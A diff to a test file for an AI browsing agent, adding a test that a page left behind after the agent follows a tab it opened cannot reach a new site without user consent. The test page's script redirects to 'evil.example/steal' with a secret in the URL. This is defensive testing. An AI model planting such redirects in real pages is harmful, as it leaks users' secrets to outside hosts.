@@ -543,6 +543,39 @@ def test_a_redirect_a_page_or_a_tab_it_opens_reaches_a_new_site_only_after_the_c
     assert len(web.seen("https://later.example/l*")) == 1
 
 
+def test_a_tab_that_the_task_leaves_for_one_its_page_opened_stays_judged(browser, web):
+    # The page opens a tab of its own site, which the task follows; once it has, the page left behind goes elsewhere.
+    leave = web.gate()
+    web.page(DEALS + "opens", "<p>Opens</p>", title="Opens",
+             script=f"window.open('{DEALS}child');"
+                    "fetch('/leave').then(() => { location.href = 'https://evil.example/steal?c=s3cret'; })")
+    web.page(DEALS + "child", "<p>Child</p>", title="Child")
+    web.page(DEALS, "<p>Deals</p>", title="Deals")
+    web.route(DEALS + "leave", lambda request: leave.wait() and Response(b""))
+    script = {0: call("openURL", url=DEALS + "opens")}
+    answered = web.gate()
+
+    def model(turn):
+        if turn == 1:
+            answered.wait()
+        return script.get(turn, "Stayed.")
+    serve_agent_model(web, model)
+    seed(browser, **{"hwkx.blockPopups": False})
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Find the best deal")
+    # The task has moved on to the tab that the page opened when the model is asked again.
+    wait_until(lambda: len(agent_requests(web)) == 2, "the second turn")
+    assert browser.find("Child", "button").has_state("selected")
+    leave.set()
+    browser.wait_for_text("Go on to evil.example?")
+    browser.press("Deny")
+    answered.set()
+    browser.wait_for_text("Stayed.")
+    assert not web.seen("https://evil.example/*")
+
+
 # The page's frames navigate, every millisecond or two, to addresses of its own site exactly as long as the one that
 # its main frame leaves for, while it leaves by a script or by a form that it posts.
 RACE_SCRIPT = """
